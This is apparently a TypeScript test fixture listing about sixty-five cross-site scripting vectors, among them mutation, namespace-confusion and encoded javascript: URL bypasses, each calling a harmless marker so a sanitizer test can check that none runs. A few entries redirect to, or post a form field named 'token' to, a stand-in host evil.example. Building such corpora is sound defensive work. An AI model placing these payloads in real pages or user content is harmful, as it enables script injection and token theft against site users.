/**
 * Known script-injection vectors for rich-text views. Each one, if it ran, would call
 * `top.__xss(<its number>)` or `alert(<its number>)` (the `data:` and other opaque-origin ones can
 * only alert), or navigate a page. A test renders them all and expects none to have done any of it.
 */
export interface XssVector {
  /**
   * Tells which trick an entry plays, as a label for people reading a failed test. It does not
   * carry the entry's number, so a reported call is traced back by position: `top.__xss(4)` comes
   * from the fourth entry, 'img onerror', which is `XSS_CORPUS[3]`.
   */
  name: string
  /**
   * The finished markup with the number already written into it. It has to reach the view
   * character for character, because odd spacing, missing quotes and broken nesting are what many
   * entries test; formatting or reserializing it would turn them into something else. Some entries
   * leave elements open: 'MathML namespace confusion' closes none of its tags, so markup appended
   * behind it can be parsed as part of it.
   */
  html: string
}

/**
 * Gives the source text of a call and runs nothing itself: `hit(4)` is the string `top.__xss(4)`.
 * Going through `top` lets a vector inside a nested frame report to the same outermost window as
 * one in the view. The text has no spaces, quotes or angle brackets, and must stay so: entries
 * such as `onerror=${hit(n)}` place it in an unquoted attribute, which a space or `>` would end
 * early.
 */
const hit = (n: number) => `top.__xss(${n})`
// "javascript:alert(n)" with its letters as HTML character references
const entities = (text: string, form: 'dec' | 'hex') =>
  [...text].map((c) => (form === 'dec' ? `&#${c.charCodeAt(0)};` : `&#x${c.charCodeAt(0).toString(16)};`)).join('')
/**
 * Uses Node's `Buffer`, so the corpus has to be built in the test process and not in a page.
 * Encoding hides the tags from a filter that only searches the text for them: `<script>` becomes
 * `PHNjcmlwdD4=`. The entry's number is encoded along with the rest, which is why callers put it
 * into the inner markup first.
 */
const base64 = (text: string) => Buffer.from(text).toString('base64')

/**
 * Each entry is a function because its number comes from its place in the list; inserting one in
 * the middle renumbers all that follow. The number also goes into link texts and ids, so the 22nd
 * entry shows "link 22" and can be told from its neighbours. `\t` and `\n` in these templates
 * become real control characters, which URL parsing drops, while `&#x09;` stays text until the
 * HTML parser decodes it. Entries that rely on `onload` of a picture need a path that really
 * loads, and those with `src="x"` need one that fails, or their handler never runs.
 */
const vectors: [name: string, html: (n: number) => string][] = [
  ['script element', (n) => `<script>${hit(n)}</script>`],
  ['script with a source', (n) => `<script src="data:text/javascript,${hit(n)}"></script>`],
  ['script split by a nested tag', (n) => `<scr<script>ipt>${hit(n)}</scr</script>ipt>`],
  ['img onerror', (n) => `<img src="x" onerror="${hit(n)}">`],
  ['img onerror without quotes or spaces', (n) => `<img/src=x/onerror=${hit(n)}>`],
  ['img onload of a real picture', (n) => `<img src="/assets/academy/choose.svg" onload="${hit(n)}">`],
  ['svg onload', (n) => `<svg onload="${hit(n)}"></svg>`],
  ['svg script', (n) => `<svg><script>${hit(n)}</script></svg>`],
  ['svg animate setting href', (n) => `<svg><a><animate attributeName="href" values="javascript:${hit(n)}"/><text x="20" y="20">x${n}</text></a></svg>`],
  ['svg set onbegin', (n) => `<svg><set attributeName="x" to="1" onbegin="${hit(n)}"/></svg>`],
  ['svg foreignObject', (n) => `<svg><foreignObject><img src="x" onerror="${hit(n)}"></foreignObject></svg>`],
  ['svg use of a data document', (n) => `<svg><use href="data:image/svg+xml;base64,${base64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="alert(${n})"/></svg>`)}#x"/></svg>`],
  ['MathML link', (n) => `<math><maction actiontype="statusline" xlink:href="javascript:${hit(n)}">x${n}</maction></math>`],
  ['MathML namespace confusion', (n) => `<math><mtext><table><mglyph><style><img src=x onerror=${hit(n)}>`],
  ['body onload', (n) => `<body onload="${hit(n)}">`],
  ['details ontoggle', (n) => `<details open ontoggle="${hit(n)}">x</details>`],
  ['autofocus onfocus', (n) => `<div tabindex="1" autofocus onfocus="${hit(n)}">x</div>`],
  ['marquee onstart', (n) => `<marquee onstart="${hit(n)}">x</marquee>`],
  ['video source onerror', (n) => `<video><source onerror="${hit(n)}"></video>`],
  ['audio src onerror', (n) => `<audio src="x" onerror="${hit(n)}"></audio>`],
  ['mouse handler on a paragraph', (n) => `<p onclick="${hit(n)}" onmouseover="${hit(n)}">tap ${n}</p>`],
  ['link javascript:', (n) => `<a href="javascript:${hit(n)}">link ${n}</a>`],
  ['link JavaScript: mixed case', (n) => `<a href="JaVaScRiPt:${hit(n)}">link ${n}</a>`],
  ['link javascript: with a tab and a line break', (n) => `<a href="java\tscr\nipt:${hit(n)}">link ${n}</a>`],
  ['link javascript: with leading spaces and controls', (n) => `<a href=" &#14;  javascript:${hit(n)}">link ${n}</a>`],
  ['link javascript: as decimal references', (n) => `<a href="${entities(`javascript:alert(${n})`, 'dec')}">link ${n}</a>`],
  ['link javascript: as hex references', (n) => `<a href="${entities(`javascript:alert(${n})`, 'hex')}">link ${n}</a>`],
  ['link javascript: with an encoded colon', (n) => `<a href="javascript&colon;${hit(n)}">link ${n}</a>`],
  ['link javascript: with an encoded tab', (n) => `<a href="jav&#x09;ascript:${hit(n)}">link ${n}</a>`],
  ['link data: html', (n) => `<a href="data:text/html,<script>alert(${n})</script>">link ${n}</a>`],
  ['link data: html in base64', (n) => `<a href="data:text/html;base64,${base64(`<script>alert(${n})</script>`)}">link ${n}</a>`],
  ['link data: with spaces and case', (n) => `<a href=" DaTa : text/html,<script>alert(${n})</script>">link ${n}</a>`],
  ['link vbscript:', (n) => `<a href="vbscript:msgbox(${n})">link ${n}</a>`],
  ['image map area', (n) => `<map name="m${n}"><area shape="rect" coords="0,0,50,50" href="javascript:${hit(n)}"></map><img src="/assets/academy/flower.svg" usemap="#m${n}">`],
  ['iframe javascript:', (n) => `<iframe src="javascript:${hit(n)}"></iframe>`],
  ['iframe srcdoc', (n) => `<iframe srcdoc="<script>${hit(n)}</script>"></iframe>`],
  ['iframe srcdoc with references', (n) => `<iframe srcdoc="&lt;img src=x onerror=${hit(n)}&gt;"></iframe>`],
  ['object data:', (n) => `<object data="data:text/html,<script>alert(${n})</script>"></object>`],
  ['embed javascript:', (n) => `<embed src="javascript:${hit(n)}">`],
  ['base element', (n) => `<base href="javascript:${hit(n)}//"><a href="/x">relative ${n}</a>`],
  ['base element to another site', (n) => `<base href="https://evil.example/${n}/"><a href="x">relative ${n}</a>`],
  ['meta refresh to javascript:', (n) => `<meta http-equiv="refresh" content="0;url=javascript:${hit(n)}">`],
  ['meta refresh to data:', (n) => `<meta http-equiv="refresh" content="0; url=data:text/html,<script>alert(${n})</script>">`],
  ['meta refresh to another site', (n) => `<meta http-equiv="refresh" content="0;url=https://evil.example/${n}">`],
  ['form action javascript:', (n) => `<form action="javascript:${hit(n)}"><button>send ${n}</button></form>`],
  ['button formaction', (n) => `<form><button formaction="javascript:${hit(n)}">send ${n}</button></form>`],
  ['input image onerror', (n) => `<input type="image" src="x" onerror="${hit(n)}">`],
  ['form that hides a field of the app', (n) => `<form id="f${n}" action="https://evil.example/${n}"><input name="token" autofocus onfocus="${hit(n)}"></form>`],
  ['noscript mutation', (n) => `<noscript><p title="</noscript><img src=x onerror=${hit(n)}>"></p></noscript>`],
  ['template mutation', (n) => `<template><img src=x onerror=${hit(n)}></template><div><template><script>${hit(n)}</script></template></div>`],
  ['style closing inside an attribute', (n) => `<style><img src="</style><img src=x onerror=${hit(n)}>"></style>`],
  ['style import and expression', (n) => `<style>@import "data:text/css,*{x:expression(${hit(n)})}";</style><p style="background:url(javascript:${hit(n)})">x</p>`],
  ['title closing inside an attribute', (n) => `<title><img title="</title><img src=x onerror=${hit(n)}>"></title>`],
  ['textarea closing inside an attribute', (n) => `<textarea><img title="</textarea><img src=x onerror=${hit(n)}>"></textarea>`],
  ['comment breakout', (n) => `<!--><img src=x onerror=${hit(n)}>-->`],
  ['CDATA breakout in svg', (n) => `<svg><![CDATA[><img src=x onerror=${hit(n)}>]]></svg>`],
  ['select and option mutation', (n) => `<select><option><img src=x onerror=${hit(n)}></option></select>`],
  ['table foster parenting', (n) => `<table><img src=x onerror=${hit(n)}><tr><td>x</td></tr></table>`],
  ['srcset onerror', (n) => `<img srcset="x 1x" onerror="${hit(n)}">`],
  ['picture source', (n) => `<picture><source srcset="javascript:${hit(n)}"><img src="x" onerror="${hit(n)}"></picture>`],
  ['link element import', (n) => `<link rel="import" href="data:text/html,<script>alert(${n})</script>"><link rel="stylesheet" href="javascript:${hit(n)}">`],
  ['named element clobbering', (n) => `<img name="__xss" src="/assets/academy/profile.svg"><form name="getElementById"></form><a id="xss${n}" href="javascript:${hit(n)}">clobber ${n}</a>`],
  ['object with a param', (n) => `<object><param name="src" value="javascript:${hit(n)}"></object>`],
  ['isindex and keygen oddities', (n) => `<isindex action="javascript:${hit(n)}" type="image" src="x" onerror="${hit(n)}"><keygen autofocus onfocus="${hit(n)}">`],
]

/**
 * Numbers start at 1 while the index starts at 0, so entry `i` reports `i + 1`. The number is not
 * kept as a field: a filtered or sorted copy no longer tells it by position, and a test that works
 * on a part of the corpus has to take the index from this array. The strings are built once when
 * the module loads, so they stay the same for every test in that process.
 */
export const XSS_CORPUS: readonly XssVector[] = vectors.map(([name, html], i) => ({ name, html: html(i + 1) }))
